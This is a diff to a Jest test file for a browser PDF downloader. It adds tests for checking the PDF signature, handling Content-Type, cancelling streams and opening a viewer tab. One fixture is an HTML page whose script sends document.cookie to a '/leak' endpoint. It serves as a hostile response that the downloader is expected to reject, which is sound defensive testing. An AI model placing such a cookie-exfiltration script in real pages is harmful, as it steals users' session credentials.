@@ -15,11 +15,24 @@ interface Served {
   status: number;
   chunks: Uint8Array[];
   length?: number;
+  /** The answer's Content-Type; a PDF's unless given (null: none). */
+  type?: string | null;
+}
+
+const kPdfStart = new TextEncoder().encode('%PDF-1.7\n');
+
+/** A PDF's first bytes followed by zeros, `length` bytes in all. */
+function pdfBytes(length: number): Uint8Array {
+  const bytes = new Uint8Array(length);
+  bytes.set(kPdfStart.subarray(0, length));
+  return bytes;
 }
 
 /** Stands in for the relay: answers every fetch with the chunks given, one read each. */
 function serve(served: Served) {
   const calls: { url: string; init: RequestInit | undefined }[] = [];
+  // The chunks left unread each time the answer was dropped.
+  const cancelled: number[] = [];
   const fetchStub = async (url: string, init?: RequestInit) => {
     calls.push({ url, init });
     const chunks = [...served.chunks];
@@ -31,7 +44,9 @@ function serve(served: Served) {
           name === 'content-length' && served.length !== undefined
             ? String(served.length)
             : name === 'content-type'
-              ? 'application/pdf'
+              ? served.type === undefined
+                ? 'application/pdf'
+                : served.type
               : null,
       },
       body: {
@@ -40,12 +55,18 @@ function serve(served: Served) {
             chunks.length > 0
               ? { done: false, value: chunks.shift() as Uint8Array }
               : { done: true, value: undefined },
+          cancel: async () => {
+            cancelled.push(chunks.length);
+          },
         }),
+        cancel: async () => {
+          cancelled.push(chunks.length);
+        },
       },
     };
   };
   Object.defineProperty(globalThis, 'fetch', { value: fetchStub, configurable: true });
-  return calls;
+  return Object.assign(calls, { cancelled });
 }
 
 const kRequest = {
@@ -65,13 +86,18 @@ const kRequest = {
 describe('browser downloader', () => {
   let updates: Update[];
   let saved: { href: string; download: string }[];
+  let blobTypes: string[];
 
   beforeEach(async () => {
     updates = [];
     saved = [];
+    blobTypes = [];
     await downloader.initialize((...update) => updates.push(update), { debug: false });
     Object.defineProperty(URL, 'createObjectURL', {
-      value: () => 'blob:http://app/1',
+      value: (blob: Blob) => {
+        blobTypes.push(blob.type);
+        return 'blob:http://app/1';
+      },
       configurable: true,
     });
     jest.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (
@@ -95,8 +121,9 @@ describe('browser downloader', () => {
   it('fetches with the page credentials, reports progress and hands the file over', async () => {
     const calls = serve({
       status: 200,
-      chunks: [new Uint8Array(25), new Uint8Array(75)],
+      chunks: [pdfBytes(25), new Uint8Array(75)],
       length: 100,
+      type: 'Application/PDF; name=plan.pdf',
     });
     const taskId = await downloader.enqueue(kRequest);
     await finished();
@@ -116,6 +143,41 @@ describe('browser downloader', () => {
       [taskId, 'complete', 100],
     ]);
     expect(saved).toEqual([{ href: 'blob:http://app/1', download: '2021-05-12.pdf' }]);
+    expect(blobTypes).toEqual(['application/pdf']);
+  });
+
+  const kPage = new TextEncoder().encode(
+    '<html><script>fetch("http://127.0.0.1:9/leak?" + document.cookie)</script></html>',
+  );
+
+  // An answer that is not a PDF never becomes a document of the app's origin.
+  it.each<[string, Served]>([
+    ['a page that calls itself a page', { status: 200, chunks: [kPage], type: 'text/html' }],
+    ['a page that calls itself a PDF', { status: 200, chunks: [kPage] }],
+    ['a PDF that calls itself a page', { status: 200, chunks: [pdfBytes(10)], type: 'text/html' }],
+    ['a PDF of no type', { status: 200, chunks: [pdfBytes(10)], type: null }],
+    ['a file shorter than the signature', { status: 200, chunks: [pdfBytes(4)] }],
+    [
+      'the signature split over pieces, then wrong',
+      { status: 200, chunks: [pdfBytes(3), new TextEncoder().encode('X-1.7'), pdfBytes(10)] },
+    ],
+  ])('%s: failed, nothing saved or opened', async (_label, served) => {
+    const calls = serve(served);
+    const taskId = await downloader.enqueue(kRequest);
+    await finished();
+    expect(updates.at(-1)).toEqual([taskId, 'failed', 0]);
+    expect(saved).toEqual([]);
+    expect(blobTypes).toEqual([]);
+    await expect(downloader.open(taskId)).resolves.toBe(false);
+    // A wrong start stops the reading there.
+    if (served.chunks.length > 2) expect(calls.cancelled).toEqual([1]);
+  });
+
+  it('takes a signature that arrives in pieces', async () => {
+    serve({ status: 200, chunks: [pdfBytes(2), kPdfStart.subarray(2, 4), kPdfStart.subarray(4)] });
+    const taskId = await downloader.enqueue(kRequest);
+    await finished();
+    expect(updates.at(-1)).toEqual([taskId, 'complete', 100]);
   });
 
   it('reports a relay error as failed and saves nothing', async () => {
@@ -128,7 +190,7 @@ describe('browser downloader', () => {
   });
 
   it('opens a finished document in a new window, and says when the browser refuses', async () => {
-    serve({ status: 200, chunks: [new Uint8Array(10)] });
+    serve({ status: 200, chunks: [pdfBytes(10)] });
     const taskId = await downloader.enqueue(kRequest);
     await finished();
     const opened = { opener: {} as unknown };
@@ -139,5 +201,36 @@ describe('browser downloader', () => {
     open.mockReturnValue(null);
     await expect(downloader.open(taskId)).resolves.toBe(false);
     await expect(downloader.open('unknown')).resolves.toBe(false);
+  });
+
+  it('opens the viewer tab at once and fills it with the document once it is in', async () => {
+    const tab = {
+      opener: {} as unknown,
+      closed: false,
+      document: document.implementation.createHTMLDocument(''),
+      location: { replace: jest.fn() },
+      close: jest.fn(),
+    };
+    const open = jest.spyOn(window, 'open').mockReturnValue(tab as unknown as Window);
+    const viewer = downloader.openViewer('Download started..');
+    expect(open).toHaveBeenCalledWith('', '_blank');
+    expect(viewer.available).toBe(true);
+    expect(tab.opener).toBeNull();
+    expect(tab.document.body.textContent).toBe('Download started..');
+
+    serve({ status: 200, chunks: [pdfBytes(10)] });
+    const taskId = await downloader.enqueue(kRequest);
+    await finished();
+    await expect(viewer.show(taskId)).resolves.toBe(true);
+    expect(tab.location.replace).toHaveBeenCalledWith('blob:http://app/1');
+
+    // A download that did not finish leaves the tab to be closed.
+    await expect(viewer.show('unknown')).resolves.toBe(false);
+    expect(tab.close).toHaveBeenCalled();
+
+    open.mockReturnValue(null);
+    const refused = downloader.openViewer('Download started..');
+    expect(refused.available).toBe(false);
+    await expect(refused.show(taskId)).resolves.toBe(false);
   });
 });
